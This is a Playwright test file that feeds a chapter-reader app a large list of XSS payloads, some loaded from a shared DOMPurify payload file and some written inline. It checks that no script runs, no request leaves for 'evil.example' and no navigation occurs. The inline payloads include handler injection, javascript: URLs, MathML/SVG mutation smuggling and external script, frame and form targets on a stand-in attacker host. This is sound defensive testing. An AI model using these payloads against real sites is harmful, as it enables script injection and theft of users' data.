import { readFileSync } from 'node:fs';
import type { Request } from '@playwright/test';
import { dialogMessages, expect, seedStore, shownPage, test } from './fixtures';

interface Payload {
  title: string;
  payload: string;
}

const published: Payload[] = JSON.parse(
  // The shared folder stands beside the project.
  readFileSync(new URL('../../shared/xss/dompurify-payloads.json', import.meta.url), 'utf8'),
);

const EVIL = 'http://evil.example';
const ours: [title: string, payload: string][] = [
  ['script element', '<script>alert(1)</script>'],
  ['script with a source', `<script src="${EVIL}/x.js"></script>`],
  ['upper-case script', '<SCRIPT>window.__pwned = true</SCRIPT>'],
  ['image error handler', '<img src="x" onerror="alert(1)">'],
  ['handler on an allowed element', '<p onmouseover="alert(1)" onclick="alert(1)">hover me</p>'],
  ['body onload', '<body onload="alert(1)">'],
  ['details ontoggle', '<details open ontoggle="alert(1)"><summary>s</summary></details>'],
  ['autofocus onfocus', '<input autofocus onfocus="alert(1)">'],
  ['video onerror', '<video><source onerror="alert(1)"></video>'],
  ['javascript: link', '<a href="javascript:alert(1)">click</a>'],
  [
    'javascript: link after the rewrite',
    '<a\nhref="javascript:alert(1)">x</a><abbr onclick="alert(1)">y</abbr>',
  ],
  ['entity-encoded javascript:', '<a href="&#106;avascript:alert(1)">x</a>'],
  ['javascript: frame', '<iframe src="javascript:alert(1)"></iframe>'],
  ['srcdoc frame', '<iframe srcdoc="<script>parent.alert(1)</script>"></iframe>'],
  ['external frame', `<iframe src="${EVIL}/"></iframe>`],
  ['object', '<object data="javascript:alert(1)"></object>'],
  ['embed', `<embed src="${EVIL}/x.swf">`],
  ['form posting away', `<form action="${EVIL}/"><button>send</button></form>`],
  ['formaction', '<form><button formaction="javascript:alert(1)">go</button></form>'],
  [
    'meta refresh to javascript:',
    '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">',
  ],
  ['meta refresh away', `<meta http-equiv="refresh" content="0;url=${EVIL}/">`],
  ['base href', `<base href="${EVIL}/">`],
  ['svg onload', '<svg onload="alert(1)"></svg>'],
  ['svg script', '<svg><script>alert(1)</script></svg>'],
  [
    'svg animate href',
    '<svg><a><animate attributeName="href" to="javascript:alert(1)"/><text y="20">x</text></a></svg>',
  ],
  ['svg foreignObject', '<svg><foreignObject><img src=x onerror=alert(1)></foreignObject></svg>'],
  [
    'MathML action',
    '<math><maction actiontype="statusline" xlink:href="javascript:alert(1)">x</maction></math>',
  ],
  ['MathML smuggling', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>'],
  [
    'MathML malignmark smuggling',
    '<math><mtext><table><malignmark><style><img src=x onerror=alert(1)>',
  ],
  [
    'MathML annotation-xml style',
    '<math><annotation-xml encoding="text/html"><style><img src=x onerror=alert(1)></style></annotation-xml></math>',
  ],
  [
    'MathML href',
    `<math><mrow href="${EVIL}/"><mi href="javascript:alert(1)">x</mi></mrow></math>`,
  ],
  ['MathML xlink:href', '<math><mi xlink:href="javascript:alert(1)">x</mi></math>'],
  ['MathML link', '<math><a href="javascript:alert(1)"><mi>x</mi></a></math>'],
  ['MathML handlers', '<math onclick="alert(1)"><mi onmouseover="alert(1)">x</mi></math>'],
  [
    'MathML around svg',
    '<math><mtext><svg onload="alert(1)"><script>alert(1)</script></svg></mtext></math>',
  ],
  [
    'MathML around html',
    '<math><mtext><iframe src="javascript:alert(1)"></iframe><img src=x onerror=alert(1)></mtext></math>',
  ],
  ['MathML colours', '<math mathcolor="#fff" mathbackground="#fff"><mi>hidden</mi></math>'],
  ['style import', `<style>@import url("${EVIL}/x.css");</style>`],
  ['style background', `<p style="background:url(${EVIL}/x.png)">styled</p>`],
  ['style overlay', '<div style="position:fixed;inset:0;z-index:99999;background:red">cover</div>'],
  ['stylesheet link', `<link rel="stylesheet" href="${EVIL}/x.css">`],
  ['external picture', `<img src="${EVIL}/pixel.gif">`],
  [
    'srcset picture',
    `<img src="http://127.0.0.1:8787/media/diagrams/python-run.svg" srcset="${EVIL}/x.png 1x">`,
  ],
  ['table background', `<table background="${EVIL}/bg.png"><tr><td>x</td></tr></table>`],
  [
    'noscript smuggling',
    '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></p></noscript>',
  ],
  ['template', '<template><img src=x onerror=alert(1)></template>'],
  ['DOM clobbering', '<img name="getElementById"><form id="location"></form>'],
];

const payloads: Payload[] = [...published, ...ours.map(([title, payload]) => ({ title, payload }))];

/** Subject 49 is the longest run of the index, so NEXT steps through every payload. */
const FIRST = 1245;
const RUN = 270;
const SUBJECT = 49;

/**
 * Chromium checks the page's policy as soon as markup with an event-handler attribute or a
 * <base> is parsed, even in the inert document the sanitiser parses into, and reports each one.
 * Those reports say nothing ran; what reaches the page is checked element by element instead.
 * A picture from elsewhere keeps its address, and its refusal by the policy is reported too.
 */
function forgiveParsedMarkup(pageErrors: string[]) {
  const parsed =
    /Executing inline event handler violates|CSP violation: script-src-attr inline|base URI to 'http:\/\/evil\.example\/'|CSP violation: base-uri http:\/\/evil\.example\/|Loading the image 'http:\/\/evil\.example\/[^']*' violates|CSP violation: img-src http:\/\/evil\.example\//;
  const rest = pageErrors.filter((line) => !parsed.test(line));
  pageErrors.splice(0, pageErrors.length, ...rest);
}

/** Each chunk opens its own reader, so the chunks run side by side. */
const CHUNK = 85;
const chunks: Payload[][] = [];
for (let i = 0; i < payloads.length; i += CHUNK) chunks.push(payloads.slice(i, i + CHUNK));

test('the payload list is whole and each chunk fits in one run of chapters', () => {
  expect(published).toHaveLength(223);
  expect(chunks.flat()).toEqual(payloads);
  for (const chunk of chunks) expect(chunk.length).toBeLessThanOrEqual(RUN);
});

for (const [n, chunk] of chunks.entries()) {
  test(`no chapter body runs script, calls out or navigates (${n + 1}/${chunks.length})`, async ({
    page,
    baseURL,
    pageErrors,
  }) => {
    test.setTimeout(120_000);
    await page.clock.install();
    // A long run can outlast the rate prompt's minute, and the prompt would cover NEXT.
    await seedStore(page, { isRate: true });
    await page.addInitScript(() => {
      const flag = () => {
        (window as unknown as { __pwned: boolean }).__pwned = true;
      };
      window.alert = flag;
      window.confirm = () => (flag(), false);
      window.prompt = () => (flag(), null);
      window.print = flag;
      window.open = () => (flag(), null);
    });
    const dialogs = dialogMessages(page);
    const outside: Request[] = [];
    const allowed = [new URL(baseURL!).origin + '/', 'http://127.0.0.1:8787/', 'data:'];
    page.on('request', (request) => {
      if (!allowed.some((prefix) => request.url().startsWith(prefix))) outside.push(request);
    });
    // Each step names its chapter in the address, in place; anything else is a navigation.
    let navigations: string[] = [];
    let documents = 0;
    page.on('framenavigated', (frame) => {
      if (frame === page.mainFrame()) navigations.push(frame.url());
    });
    page.on('domcontentloaded', () => (documents += 1));

    // Payloads' pictures keep their made-up addresses, most of them relative to the app: answered
    // with nothing here, where the app's own server would answer each with a logged 404.
    const appOrigin = new URL(baseURL!).origin;
    await page.route(`${appOrigin}/**`, (route) => {
      const request = route.request();
      const own = /^\/(assets|icons)\//.test(new URL(request.url()).pathname);
      return request.resourceType() === 'image' && !own
        ? route.fulfill({ status: 204 })
        : route.fallback();
    });
    await page.route('**/ml/getdata.php?*', (route) => {
      const step = Number(new URL(route.request().url()).searchParams.get('id')) - FIRST;
      return route.fulfill({
        contentType: 'application/json',
        headers: { 'access-control-allow-origin': '*' },
        body: JSON.stringify([{ data: `<p class="step">step ${step}</p>${chunk[step].payload}` }]),
      });
    });

    const path = `/chapter-details/${FIRST}/${encodeURIComponent('First of the run')}/${SUBJECT}`;
    await page.goto(path);
    const next = shownPage(page).getByRole('button', { name: 'NEXT' });
    await expect(next).toBeEnabled();
    navigations = [];
    documents = 0;
    const unsafe: string[] = [];
    for (let i = 0; i < chunk.length; i++) {
      if (i > 0) await next.click();
      // Waits for this step's body and lists whatever in it could run, load or lead away.
      const found = await page
        .waitForFunction((step) => {
          const body = document.querySelector(
            'ion-router-outlet > .ion-page:not(.ion-page-hidden) .chapter-body',
          );
          if (body?.querySelector('.step')?.textContent !== `step ${step}`) return false;
          const elements = [...body.querySelectorAll('*')];
          // Formulas stay, without what could run or link in them.
          const risky =
            /^(script|iframe|object|embed|form|meta|base|link|style|svg|mglyph|malignmark|maction|semantics|annotation|annotation-xml)$/i;
          return [
            ...elements.filter((e) => risky.test(e.localName)).map((e) => e.localName),
            ...elements
              .flatMap((e) => e.getAttributeNames())
              .filter((name) => /^on|^style$|^srcset$|href$|^math(color|background)$/i.test(name)),
          ];
        }, i)
        .then((handle) => handle.jsonValue() as Promise<string[]>);
      if (found.length) unsafe.push(`${chunk[i].title}: ${found.join(', ')}`);
    }
    // Let handlers and timers a payload might have planted fire: five seconds pass for the page.
    await page.clock.runFor(5_000);

    expect(unsafe).toEqual([]);
    expect(
      await page.evaluate(() => (window as unknown as { __pwned?: boolean }).__pwned),
    ).toBeUndefined();
    expect(dialogs).toEqual([]);
    // A picture keeps its address; the page's policy refuses it before it leaves the page.
    const sent = outside.filter((request) => request.failure()?.errorText !== 'csp');
    expect(sent.map((request) => request.url())).toEqual([]);
    expect(documents).toBe(0);
    const readerRoute = new RegExp(
      `^${new URL(baseURL!).origin}/chapter-details/\\d+/[^/]+/${SUBJECT}$`,
    );
    expect(navigations.filter((url) => !readerRoute.test(url))).toEqual([]);
    expect(page.url()).toMatch(readerRoute);
    expect(new URL(page.url()).pathname.split('/')[2]).toBe(String(FIRST + chunk.length - 1));
    expect(await page.evaluate(() => document.baseURI)).toBe(new URL(baseURL!).origin + '/');
    forgiveParsedMarkup(pageErrors);
  });
}
